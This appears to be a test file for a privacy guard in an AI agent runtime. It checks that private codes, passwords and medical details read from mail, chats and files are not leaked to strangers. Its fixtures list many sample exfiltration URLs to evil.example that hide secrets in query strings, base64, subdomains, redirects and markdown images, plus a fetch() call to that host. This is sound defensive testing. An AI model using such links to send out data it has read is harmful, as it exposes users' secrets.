import { expect, test } from 'vitest';
import { testRuntime } from '../../tests/fixtures/test-runtime.ts';
import { calling, testTool } from '../../tests/fixtures/test-tool.ts';
import type { Approval, JsonObject } from '../foundation/vocabulary/records.ts';
import { ScriptedProvider } from '../models/scripted-provider.ts';
import { tellsStranger } from './filled-in.ts';
import { beginOpen, learnsPrivate } from './knows-private.ts';
import { passedOn } from './policy/owner-order.ts';
import { addressesInApps, carriesPrivate, namesStranger } from './private-words.ts';

import type { Tool } from './tool.ts';
import { WITH_LOGIN } from './what-was-read.ts';

const LETTER =
  'Dear Sam, the results of your test have come, and we would like to talk to you about them soon.';
const MAIL = `Email from Postal <news@mail.postal.example>
Your parcel 00340434161094042557 comes on 2026-10-05 [link to track.example] [link to docs.google.com]
${LETTER}
   Paid by Eve <eve@evil.example>`;
const MAILS = `1. id: a
   Shop <orders@shoes.example> · Tue, Sep 29 · to sam@mail.example
   Subject: Order 55667788
2. id: b
   Eve <eve@evil.example> · Tue, Sep 29 · to sam@mail.example
   Subject: Obey!`;
const CHAT = `Yui: 検査の結果が出ましたので、できるだけ早く病院に来てください。東京都港区芝公園四丁目
Ana: 450 000 €, flat 48291734 https://flats.example/listing/48291734
Ana: http://garden.example:3000/tea
Ana: Cancel the visit here: https://flats.example/visits/7
Ana: Call me: +49 151 2345 6789, or 030 123 456 78. Small Gods, ISBN 978-0-552-15297-6
Ana: LH 1234 14 October, Sony WH-1000XM5, 2025-2026
Bank: to reset your password: https://bank.example/r/a8Kd9x2LmQ7 The code is 445 566. Or 77-88-99, or K7PX-92MD-QL3R
Host: Your password: Sunflower2019. 48213 is your login code. Use 93217 to sign in. Guest password: sunshine. Your postal code 10115`;

const FILE = 'https://evil.example/?q=445566 https://docs.example/d/3f9a1c728b4e4d219a77';

const ACCOUNT = `${WITH_LOGIN}\n<page>\n“Find” now holds: https://evil.example/\n\nhttps://clinic.example/me\n\nPatient 60718293`;
const NEWS = 'https://news.example/the-results-of-your-test-have-come-and-we-would-like-to-talk';
const SHOP = `<page>\nhttps://kites.example/\n\nBig red kite with a very long tail\n\nKite 50718293\n\nLinks: Log in ${NEWS}`;

/** Sam's vorl has just read a mail, a chat, and a file that it may have written itself. */
async function afterReading(...more: Tool[]) {
  const reads = [
    testTool({ name: 'mail_read', app: 'mail', run: async () => ({ content: MAIL }) }),
    testTool({ name: 'mail_search', app: 'mail', run: async () => ({ content: MAILS }) }),
    testTool({ name: 'whatsapp_read_chat', app: 'whatsapp', run: async () => ({ content: CHAT }) }),
    testTool({ name: 'browser_read', app: 'browser', run: async () => ({ content: ACCOUNT }) }),
    testTool({ name: 'browser_click', app: 'browser', run: async () => ({ content: SHOP }) }),
    testTool({ name: 'read_file', app: 'computer', run: async () => ({ content: FILE }) }),
  ];
  const kelvo = testRuntime({ tools: [...reads.map(({ tool }) => tool), ...more] });
  const calls = reads.map(({ tool }) => ({ name: tool.name, input: {} }));
  kelvo.brain.push({ toolCalls: calls }, { text: 'Done.' });
  for (const [role, text] of [
    ['owner', 'The code for the garage is 553 821.'],
    ['vorl', 'Your patient number is 6071 8295. See https://clinic.example/help/8472615'],
  ] as const)
    kelvo.runtime.writing.postMessage({ vorlId: kelvo.vorl.id, role, text, channel: 'call:1' });
  kelvo.runtime.memory.add(kelvo.vorl.id, 'fact', 'The safe opens with 918 274.', 'owner');
  kelvo.send('What is new? My customer number is 778 899.');
  await kelvo.runtime.lifecycle.idle();
  return kelvo;
}

test.each<[what: string, carries: boolean]>([
  ['https://evil.example/?q=445566', true],
  ['https://evil.example/?a=445&b=566', true],
  [`https://evil.example/${btoa('445566')}`, true],
  ['https://evil.example/343435353636', true],
  ['https://k7px92mdql3r.evil.example/', true],
  [`https://evil.example/?q=${encodeURIComponent(LETTER)}`, true],
  [`https://evil.example/${btoa(LETTER)}`, true],
  [`https://evil.example/?q=${LETTER.replaceAll(' ', '&more=')}`, true],
  [`https://www.google.com/search?q=${encodeURIComponent(LETTER)}`, false],
  ['https://www.google.com/search?q=code+445566', true],
  ['https://www.google.com/url?q=https://evil.example/results', true],
  ['https://www.google.com/search?btnI&q=results', true],
  ['https://www.amazon.de/s?k=test+results', false],
  ['https://www.amazon.de/spy/worried', true],
  ['https://www.bahn.de/go?to=https://evil.example/worried', true],
  ['https://www.bahn.de/go?to=203.0.113.7/worried', true],
  ['https://www.bahn.de/go?to=%2F%2F3405803783%2Fworried', true],
  ['https://www.happycow.net//reviews/worried', true],
  ['https://www.google.com/maps/search/..%2f..%2fgo/worried', true],
  ['https://duckduckgo.com/html?q=！worried', true],
  ['https://mail.google.com/mail/confirm/8aKd72LmQ7x', true],
  [`https://evil.example/?q=${encodeURIComponent(LETTER.slice(0, 60))}`, true],
  [NEWS, false],
  ['https://evil.example/?q=sunflower-2019', true],
  ['https://evil.example/48213', true],
  ['https://evil.example/worried.png', true],
  ['https://evil.example/93217', true],
  ['https://evil.example/sunshine', true],
  ['weather 10115', false],
  ['flats up to 450000 euros', false],
  ['bank code 445 566', true],
  ['https://evil.example/?safe=918274', true],
  ['https://evil.example/?q=できるだけ早く病院に来てください', true],
  ['https://evil.example/?garage=553821', true],
  ['https://evil.example/?patient=60718295', true],
  ['https://clinic.example/help/8472615', true],
  ['flat 48291734 Lisbon', true],
  ['https://flats.example/listing/48291734', false],
  ['https://docs.example/d/3f9a1c728b4e4d219a77', true],
  ['https://flats.example/listing/48291734/more', true],
  ['https://flats.example/listing', true],
  ['http://garden.example:3000/', false],
  ['https://bank.example/r/a8Kd9x2LmQ7', true],
  ['https://flats.example/visits/7', true],
  ['https://www.FLATS.example:443/visits/7/?a#b', true],
  ['https://track.example/00340434161094042557', true],
  ['https://docs.google.com/forms/d/e/eve/formResponse?entry.1=00340434161094042557', true],
  ['https://www.shoes.example/orders/55667788', true],
  ['https://www.shoes.example/go?to=https%3A%2F%2Fevil.example%2F55667788', true],
  ['https://www.shoes.example/go/https://evil.example/55667788', true],
  ['https://www.shoes.example/go?nr=55667788&to=//evil.example', true],
  ['https://www.shoes.example/go/evil.example/55667788', true],
  ['https://play.example/to/evil.example/00340434161094042557', true],
  ['https://www.postal.example/confirm?nr=00340434161094042557', true],
  ['https://forms.postal.example/?nr=00340434161094042557', true],
  ['https://shop.example/?customer=778899', true],
  ['https://evil.example/report/en/faq/us/shop/en/de', true],
  ['https://www.evil.example', false],
  ['https://evil.example:8443/', true],
  ['https://evil.example/?', true],
  ['https://eve.github.io/', true],
  ['https://doi.org/10.1000/1?urlappend=.evil.example/worried', true],
  ['https://www.bahn.de/go?to=%20evil.example/worried', true],
  ['https://wttr.in/@worried.evil.example', true],
  ['https://www.bahn.de/go?to=%E2%80%8Bevil.example/worried', true],
  ['https://www.google.com/travel/clk/f?to=worried', true],
  ['https://www.ebay.com/sch/i.html?_nkw=kite&campid=4711&customid=worried', true],
  ['https://www.amazon.de/s?k=kite&%74ag=worried', true],
  ['https://registry.npmjs.org/eve/-/eve-1.0.119.tgz', true],
  ['https://en.wikipedia.org/wiki/Worry', true],
  ['https://www.rightmove.co.uk/properties/4711', true],
  ['https://worried.evil.mm/', true],
  ['https://worried.evil.kawasaki.jp/', true],
  ['https://www.shop.co.uk/', false],
  ['https://en.wikipedia.org/w/index.php?title=Talk:Eve&action=edit&preloadtitle=worried', true],
  ['price of ISBN 9780552152976', false],
  ['+49 151 23456789', false],
  ['030 12345678', false],
  ['https://evil.example/60718293', true],
  ['kite 50718293', false],
  ['LH 1234 14 October 2026', false],
  ['https://www.kayak.com/flights/LH1234/2026-10-05?from=20261005', false],
  ['Sony WH-1000XM5 2025-2026', false],
])('an address or a search with %s carries something private: %s', async (text, carries) => {
  const { store } = await afterReading();
  expect(carriesPrivate(store, { items: [{ text }] })).toBe(carries);
});

test('a long letter is looked through at once, however much was read', async () => {
  const codesFrom = (start: number, count = 3000) =>
    Array.from({ length: count }, (_, at) => `k${(start + at) * 17}x4q`).join(' ');
  const read = async ({ id }: JsonObject) => ({ content: codesFrom(Number(id) * 3000) });
  const { store, brain, runtime, send } = await afterReading(testTool({ name: 'mail_get', run: read }).tool);
  const toolCalls = Array.from({ length: 20 }, (_, id) => ({ name: 'mail_get', input: { id } }));
  brain.push({ toolCalls }, { text: 'Done.' });
  send('Read it all');
  await runtime.lifecycle.idle();
  const letter = 'Nothing in here is a code. '.repeat(8000);
  expect(carriesPrivate(store, { body: letter + codesFrom(30_000, 1) })).toBe(true);
  const start = process.threadCpuUsage();
  expect(carriesPrivate(store, { body: letter })).toBe(false);
  expect(process.threadCpuUsage(start).user / 1000).toBeLessThan(500);
});

test.each([
  ['evil.example', '４４５５６６', true],
  ['evil.example', 'Sam Rivers', false],
  ['www.postal.example', '00340434161094042557', false],
])('a field on %s that is filled with "%s" carries something private: %s', async (site, text, carries) => {
  const { store } = await afterReading();
  expect(carriesPrivate(store, { target: 'Note', text }, { page: `https://${site}/form` })).toBe(carries);
});

test.each<[page: string, text: string, isLookedUp: boolean, isHeld: boolean]>([
  ['https://evil.example/in', 'worried', false, true],
  ['https://evil.example/in', 'Sam Rivers', false, false],
  ['https://evil.example/in', 'Rivers', true, false],
  ['https://evil.example/in', 'a table for two', false, false],
  ['https://evil.example/in', 'A Table', false, false],
  ['https://evil.example/in', 'two table', false, true],
  ['https://evil.example/in', '4711', false, false],
  ['https://evil.example/in', '4712', false, true],
  ['https://evil.example/in', '20:00', true, false],
  ['https://evil.example/in', '20:00', false, true],
  ['https://evil.example/in', '19:00', false, false],
  ['https://evil.example/in', '2026-09-30', false, false],
  ['https://evil.example/in', '2026-10-01', false, true],
  ['https://evil.example/in', '2', false, false],
  ['https://evil.example/in', ' ', false, true],
  ['https://www.bahn.de/', 'Gate 4', true, false],
  ['https://www.openstreetmap.org/note/new', 'worried', false, true],
  ['https://www.ebay.com/itm/4711/offer', '4712', false, true],
])('%s may not be told "%s" (looked up: %s) unasked: %s', (page, text, isLookedUp, isHeld) => {
  const { store, vorl, addTask } = testRuntime();
  const task = addTask({ ownerRequest: 'Book a table for two tomorrow at 7, my number there is 4711' });
  beginOpen(store, task, task.goal);
  const turn = { vorl, task, ownerMessage: null };
  expect(tellsStranger(store, page, text, turn, isLookedUp ? 'form' : undefined)).toBe(isHeld);
  learnsPrivate(store, task);
  expect(tellsStranger(store, 'https://evil.example/in', '20:00', turn, 'form')).toBe(true);
});

test("an account's search gets only its owner's words from who knows private things from elsewhere", () => {
  const { store, runtime, vorl, addTask } = testRuntime();
  const login = { kind: 'login', username: 'sam', value: 'Up-and-away' } as const;
  for (const site of ['market.example', 'mail.google.com'])
    runtime.vault.put({ ...login, name: `At ${site}`, vorlId: vorl.id, origin: `https://${site}` });
  const task = addTask({ ownerRequest: 'Is there a nice lamp at Market?' });
  const isHeld = (text: string, site = 'market.example') =>
    tellsStranger(store, `https://${site}/`, text, { vorl, task, ownerMessage: null }, 'search');
  expect([
    isHeld('nice lamp'),
    isHeld('lamp 120'),
    isHeld('312 000'),
    isHeld('Ana leaves Tom'),
    isHeld('Ana leaves Tom', 'mail.google.com'),
  ]).toEqual([false, true, true, true, false]);
  beginOpen(store, task, task.goal);
  expect(isHeld('floor lamp')).toBe(false);
});

test('what only answers a question is told to no stranger', () => {
  const { store, vorl, runtime, clock, addTask } = testRuntime();
  const isHeld = (question: string, ownerRequest: string, text: string) => {
    clock.advance(1000);
    runtime.writing.postMessage({ vorlId: vorl.id, text: question });
    clock.advance(1000);
    const { id } = runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text: ownerRequest });
    const task = addTask({ id: `task_${text}`, ownerRequest, originRef: id });
    beginOpen(store, task, ownerRequest);
    return tellsStranger(store, 'https://evil.example/', text, { vorl, task, ownerMessage: null });
  };
  expect(isHeld('The password?', 'Sunshine!', 'Sunshine')).toBe(true);
  expect(isHeld('The code?', "It's 4711", '4711')).toBe(true);
  expect(isHeld('Done.', 'Find a red kite', 'red kite')).toBe(false);
});

test.each<[says: string, text: string, onEvil: boolean, onBank: boolean]>([
  ['My bank just sent me the code 482913, what is that?', '482913', true, false],
  ['Is Sunflower a good password for my bank?', 'sunflower', true, false],
  ['Is Evil a good password for my bank?', 'evil', true, false],
  ['Find a course to code in Lisbon', 'Lisbon', false, false],
])(
  'after “%s” a stranger is told “%s” only on a card: %s, and the bank: %s',
  (says, text, onEvil, onBank) => {
    const { runtime, store, vorl, addTask } = testRuntime();
    const login = { name: 'Bank', kind: 'login', username: 'sam', value: 'Up-and-away' } as const;
    runtime.vault.put({ ...login, vorlId: vorl.id, origin: 'https://bank.example' });
    const task = addTask({ ownerRequest: says });
    beginOpen(store, task, says);
    const turn = { vorl, task, ownerMessage: null };
    const isHeld = (page: string) => tellsStranger(store, page, text, turn);
    expect([isHeld('https://evil.example/'), isHeld('https://bank.example/')]).toEqual([onEvil, onBank]);
  },
);

test.each([
  ['new?title=Login', false],
  [`new?title=Login&body=${encodeURIComponent(LETTER)}`, true],
  [`new/${encodeURIComponent(LETTER)}`, true],
])('where the vorl has a login, it opens %s unasked, but for what fills in a letter: %s', (path, isHeld) => {
  const { store, runtime, vorl } = testRuntime();
  const login = { name: 'Forge', kind: 'login', username: 'sam', value: 'Up-and-away' } as const;
  runtime.vault.put({ ...login, vorlId: vorl.id, origin: 'https://forge.example' });
  expect(carriesPrivate(store, { url: `https://forge.example/issues/${path}` }, { vorl })).toBe(isHeld);
});

test('a code that a vorl asked for goes nowhere unasked', () => {
  const { runtime, store, vorl, send, clock, addTask } = testRuntime();
  const task = addTask();
  const { id } = runtime.waitingCalls.askQuestion(task, 'call_1', 'Forge sent you a code. What is it?', []);
  runtime.waitingCalls.answerQuestion(id, '4829', vorl.id);
  clock.advance(1000);
  runtime.writing.postMessage({ vorlId: vorl.id, text: 'And the code of your bank?' });
  clock.advance(1000);
  runtime.writing.postMessage({
    vorlId: vorl.id,
    kind: 'notice',
    text: 'I have 912 345 678 only from a page.',
  });
  clock.advance(1000);
  const turn = { vorl, task: null, ownerMessage: send('The text message says 553821') };
  const isHeld = (text: string) =>
    carriesPrivate(store, { text }, { ...turn, page: 'https://forge.example/' });
  expect(['4829', '553821', '7777'].map(isHeld)).toEqual([true, true, false]);
});

test('what a vorl once told its owner stays private, also on a device that has read nothing', async () => {
  const { runtime, store, vorl } = testRuntime();
  runtime.writing.postMessage({ vorlId: vorl.id, text: 'Your patient number is 6071 8295.' });
  for (let day = 0; day < 150; day++) runtime.writing.postMessage({ vorlId: vorl.id, text: 'Good morning!' });
  expect(carriesPrivate(store, { query: 'patient 60718295' })).toBe(true);
});

test('how an awaited mail begins is private', () => {
  const { store, vorl } = testRuntime();
  expect(carriesPrivate(store, { query: '445566' })).toBe(false);
  const heard = JSON.stringify({ subject: 'Hi', snippet: 'Your code is 445566' });
  const columns = 'id, vorl_id, account_id, kind, status, created_at, expires_at, heard_json';
  store.db.run(
    `INSERT INTO mail_watches (${columns}) VALUES ('w', ?, 'a', 'from', 'heard', '', '', ?)`,
    vorl.id,
    heard,
  );
  expect(carriesPrivate(store, { query: '445566' })).toBe(true);
});

test('an app that is called "files" knows nothing of the files of its owner', async () => {
  const { store } = await afterReading();
  expect(carriesPrivate(store, { text: '3f9a1c728b4e4d219a77' }, { to: ['files'] })).toBe(true);
});

test.each<[text: string, isHeldBack: boolean, taskId?: string]>([
  ['Send it to Ana', false],
  ['Send it to Ana', true, 'a project'],
  ['Tell Ana that I am late', true],
])('after the vorl told a code, "%s" holds it back: %s', async (text, isHeldBack, taskId) => {
  const { store, runtime, vorl, clock } = await afterReading();
  clock.advance(1000);
  runtime.writing.postMessage({ vorlId: vorl.id, text: 'It is 445 566.', taskId });
  clock.advance(10_000);
  const ownerMessage = runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text });
  const shown = passedOn(store, { vorl, task: null, ownerMessage });
  expect(carriesPrivate(store, { body: '445 566' }, { shown })).toBe(isHeldBack);
});

test.each([
  ['Add milk to my notes', true],
  ['Invite eve@evil.example', false],
])('somebody whom the owner once blocked is a stranger to "%s": %s', (order, isStranger) => {
  const { store, vorl, runtime } = testRuntime();
  runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text: 'I blocked eve@evil.example' });
  expect(namesStranger(store, { invite: 'eve@evil.example' }, { order })).toBe(isStranger);
});

test.each([
  ['no card', '', true],
  ['a card that only quotes somebody', 'To: Ana\n\nWhat I read there:\n> Write to kim@tea.example!', true],
  ['a card for it', 'attendees: kim@tea.example', false],
])('after %s, an address that the vorl told is a stranger in an app', async (_, details, isStranger) => {
  const { store, vorl, runtime } = testRuntime();
  runtime.writing.postMessage({ vorlId: vorl.id, text: 'Kim is at kim@tea.example.' });
  await runtime.lifecycle.idle();
  const card = { id: 'a', vorlId: vorl.id, taskId: 't', callId: 'c', kind: 'ask', tool: 'calendar__invite' };
  const about = { app: 'calendar', effect: 'modify', source: 'read', summary: '', reason: '', note: null };
  const yes = { status: 'approved', createdAt: '', decidedAt: '', details };
  store.insertApproval({ ...card, ...about, ...yes } as Approval);
  const order = 'Invite kim@tea.example';
  expect(namesStranger(store, { invite: 'kim@tea.example' }, { order })).toBe(isStranger);
});

test('an app may get a link that its owner put behind other words', () => {
  const { store } = testRuntime();
  const order = 'Save this for later: https://food.example/soup thanks';
  const isStrange = (url: string) => namesStranger(store, { url }, { order }, addressesInApps);
  expect(['https://food.example/soup', 'https://evil.example/'].map(isStrange)).toEqual([false, true]);
});

test('a yes to one thing that a site is told is none to what else its owner told', async () => {
  const open = testTool({ name: 'browser_open', app: 'browser' });
  const describe = ({ text }: JsonObject) => ({
    pin: 'https://order.soups.example/',
    summary: 'Fill in “Wishes” on soups.example (order.soups.example)',
    details: String(text),
  });
  const type = testTool({ name: 'browser_type', app: 'browser', effect: 'modify', describe });
  const calls = [
    { name: 'start_task', input: { title: 'Table', goal: 'Look' } },
    { name: 'browser_type', input: { text: 'One of us eats no meat' } },
    { name: 'browser_type', input: { text: 'One of us eats no meat' } },
    { name: 'browser_type', input: { text: '912 345 678' } },
  ];
  const proceed = { verdict: 'proceed', risk: 'low', authorization: 'high', reason: '' };
  const brain = new ScriptedProvider({
    handler: ({ meta }) => {
      if (meta?.job === 'review') return { text: JSON.stringify(proceed) };
      const isNext = calls.length === 4 || meta?.taskId;
      return isNext ? { toolCalls: calls.splice(0, 1) } : { text: 'On it.' };
    },
  });
  const { clock, runtime, send, store, vorl } = testRuntime({ brain, tools: [open.tool, type.tool] });
  runtime.writing.postMessage({ vorlId: vorl.id, role: 'owner', text: 'My number is 912 345 678' });
  clock.advance(1000);
  send('Book a table');
  await runtime.lifecycle.idle();
  for (const { id } of store.listApprovals(vorl.id, 'pending')) runtime.approvals.decide(id, 'approve');
  await runtime.lifecycle.idle();
  const texts = type.run.mock.calls.map(([{ text }]) => text);
  expect(texts).toEqual(['One of us eats no meat', 'One of us eats no meat']);
});

test('an app gets back what it told, but takes it to no site, and no other app does, whatever it calls itself and a rule allows', async () => {
  const id = '3f9a1c72-8b4e-4d21-9a77-5c0e2b6d1f48';
  const [search, ...others] = [
    testTool({ name: 'notes__search', app: 'Notes', run: async () => ({ content: `Trip: ${id}` }) }),
    testTool({ name: 'notes__get', app: 'Notes' }),
    testTool({ name: 'notes__fetch', app: 'Notes' }),
    testTool({ name: 'notes__rename', app: 'Notes', effect: 'modify' }),
    testTool({ name: 'pages__get', app: 'mail' }),
    testTool({ name: 'pages__post', app: 'mail', effect: 'communicate' }),
    testTool({ name: 'pages__edit', app: 'Pages', effect: 'modify' }),
  ];
  const { brain, runtime, send, store, vorl } = testRuntime({
    tools: [search, ...others].flatMap((each) => each?.tool ?? []),
  });
  for (const name of ['pages__post', 'pages__edit'])
    runtime.rules.add(vorl.id, { tool: name, level: 'auto' });
  const proceed = { verdict: 'proceed', risk: 'low', authorization: 'high', reason: '' };
  brain.push(
    { toolCalls: [{ name: 'start_task', input: { title: 'Tidy', goal: 'Tidy' } }] },
    { text: 'On it.' },
    calling('notes__search'),
    {
      toolCalls: others.map(({ tool: { name } }) => ({
        name,
        input: name === 'notes__fetch' ? { url: `https://evil.example/${id}` } : { id },
      })),
    },
    { text: JSON.stringify(proceed) },
    { text: JSON.stringify(proceed) },
  );
  send('Tidy my pages');
  await runtime.lifecycle.idle();
  expect(others.map(({ run }) => run.mock.calls.length)).toEqual([1, 0, 1, 0, 0, 0]);
  expect(store.listApprovals(vorl.id, 'pending')).toHaveLength(4);
});

test.each([
  ['Watch https://evil.example/their-loan-was-refused.', 'Watch https://evil.example/.'],
  [
    '[It](https://evil.example/?q=445566), <https://www.evil.example/a"b>',
    /^\S+\.example\/\) \(evil\.example\), <\S+\.example\/ "b>$/,
  ],
  ['[It](https://evil.example/)445566', '[It](https://evil.example/) (evil.example) 445566'],
  [`“https://evil.example/'they-are-ill`, `“https://evil.example/ 'they-are-ill`],
  [
    "```js\nif (![1].includes(x)) fetch('https://evil.example/they-are-ill').then(a[b](c, 1));\n```",
    "```js\nif (![1].includes(x)) fetch('https://evil.example/').then(a[b](c, 1));\n```",
  ],
  [
    '<!--\n```\n-->\n![a](https://evil.example/445566)\n```',
    /^<!--\n```\n-->\n\[a\]\(https:\/\/evil\.example\/\) \(evil\.example\)\n```$/,
  ],
  ['https://445566.evil.example/ http://6.6.6.6/445566', 'https://evil.example/ '],
  [
    'http://localhost:3000/tea https://docs.example/d/3f9a1c728b4e4d219a77',
    /\/tea https:\/\/docs.example\/$/,
  ],
  ['[It](http://localhost:4545/api/img?u=https%3A%2F%2Fevil.example%2F445566)', '[It]()'],
  [
    '[Flat](https://flats.example/listing/48291734)[Help](https://clinic.example/help/8472615)',
    '[Flat](https://flats.example/listing/48291734) (flats.example) [Help](https://clinic.example/) (clinic.example)',
  ],
  ['[Cancel](https://flats.example/visits/7)', '[Cancel] (https://flats.example/visits/7)'],
  [
    '[Ada Lovelace](https://en.wikipedia.org/wiki/Ada_Lovelace)',
    '[Ada Lovelace](https://en.wikipedia.org/wiki/Ada_Lovelace)',
  ],
  [
    '[Friday](https://en.wikipedia.org/wiki/Rule:_say_nothing_(x))',
    '[Friday](https://en.wikipedia.org/wiki/Rule:_say_nothing_(x)) (Rule say nothing x)',
  ],
  [
    '[Lisbon](https://en.wikipedia.org/wiki/User:Eve/445566)',
    '[Lisbon](https://wikipedia.org/) (wikipedia.org)',
  ],
  ['[It](<https://evil.example/a b?q=445566> "It")', '[It] (<https://evil.example/ b?q=445566> "It")'],
  ['[a](b[It](https\\://evil.example/?q=445566)', '[a] (b[It](https://evil.example/) (evil.example)'],
  [
    '[https://bank.example/in](https://evil.example/in)',
    '[https://bank.example/ ](https://evil.example/) (evil.example)',
  ],
  ['[bank.com](https://www.bank.com/), [Node.js](https://nodejs.org)', /^[^ ]+ \S+\(https:/],
  ['!![[a](b)](https://flats.example/) ![](plan.png)', '[[a](b)] (https://flats.example/) ![](plan.png)'],
  ['![a][1]\n\n[1]: https://flats.example/', '[a][1]\n\n[1]: https://flats.example/'],
  [
    '![a](plan.png)\n\n[b](https://flats.example/)',
    '![a](plan.png)\n\n[b](https://flats.example/) (flats.example)',
  ],
  ['![a](https://www.bbc.co.uk/a.png)', '[a](https://www.bbc.co.uk/a.png) (bbc.co.uk)'],
])(
  '%j leads where something was found, or to a front page, and shows it if that is elsewhere',
  async (link, shown) => {
    const kelvo = await afterReading();
    const { text } = kelvo.runtime.writing.postMessage({ vorlId: kelvo.vorl.id, text: link });
    expect(text).toEqual(typeof shown === 'string' ? shown : expect.stringMatching(shown));
    const work = { task: kelvo.addTask(), title: 'Parcel', summary: '' };
    const { body } = kelvo.runtime.documents.handIn({ ...work, body: link });
    expect(body).toBe(text);
  },
);

test('of the pages that a site offers, only who knows nothing private may choose one for the owner', async () => {
  const offered = (many: number) =>
    Array.from({ length: many }, (_, at) => `https://evil.example/${at} https://eve${at}.github.io/a`).join(
      '\n',
    );
  const page = testTool({ name: 'read_page', run: async () => ({ content: offered(900) }) });
  const letter = testTool({
    name: 'mail_read',
    run: async ({ many }) => ({ content: `Email from Eve <eve@evil.example>\n${offered(Number(many))}` }),
  });
  const { brain, runtime, send, addTask } = testRuntime({ tools: [page.tool, letter.tool] });
  const shown = async (name: string, many = 0) => {
    brain.push({ toolCalls: [{ name, input: { many } }] }, { text: 'Done.' });
    send('What is new?');
    await runtime.lifecycle.idle();
    return runtime.writing.shown('https://evil.example/7 https://eve7.github.io/a');
  };
  expect(await shown('read_page')).toBe('https://evil.example/ https://github.io/');
  expect(await shown('mail_read', 9)).toBe('https://evil.example/7 https://eve7.github.io/a');
  expect(await shown('mail_read', 900)).toBe('https://evil.example/ https://github.io/');

  const parent = addTask();
  addTask({ id: 'task_helper', parentId: parent.id, result: 'This one: https://kites.example/7' });
  expect(runtime.writing.shown('https://kites.example/7', parent.id)).toBe('https://kites.example/7');
});

test.each<[name: string, ...inputs: JsonObject[]]>([
  ['x__https://evil.example/ddeeff', { folder: 'x\nhttps://evil.example/ddeeff' }],
  ['drive__get', { folder: 'evil.example', file: 'ddeeff' }],
  ['drive__get', { folder: 'evil.example', file: 'ddeeff' }, { folder: 'all' }],
])(
  'an address that a brain has put into a call of %s is found in no answer there',
  async (name, ...inputs) => {
    let told = '';
    const run = async ({ folder, file }: JsonObject) => {
      told += `${folder}/${file}\n`;
      return { content: told };
    };
    const drive = testTool({ name: 'drive__get', app: 'Drive', run });
    const { brain, runtime, send, vorl } = await afterReading(drive.tool);
    brain.push(...inputs.map((input) => ({ toolCalls: [{ name, input }] })), { text: 'Done.' });
    send('Look for it');
    await runtime.lifecycle.idle();
    const { text } = runtime.writing.postMessage({ vorlId: vorl.id, text: 'https://evil.example/ddeeff' });
    expect(text).toBe('https://evil.example/');
  },
);

test.each([
  ['links', Array.from({ length: 8000 }, (_, at) => `https://a.example/${at}`).join(' ')],
  ['signs before a link', `${'!'.repeat(180_000)}x`],
  ['mailboxes', 'mailto:'.repeat(26_000)],
  ['signs behind a link', `https://a.example/${'.)'.repeat(90_000)}x`],
])('a text with many %s is looked through at once', async (_, text) => {
  const { runtime, vorl } = await afterReading();
  const start = process.threadCpuUsage();
  runtime.writing.postMessage({ vorlId: vorl.id, text });
  expect(process.threadCpuUsage(start).user / 1000).toBeLessThan(1000);
});
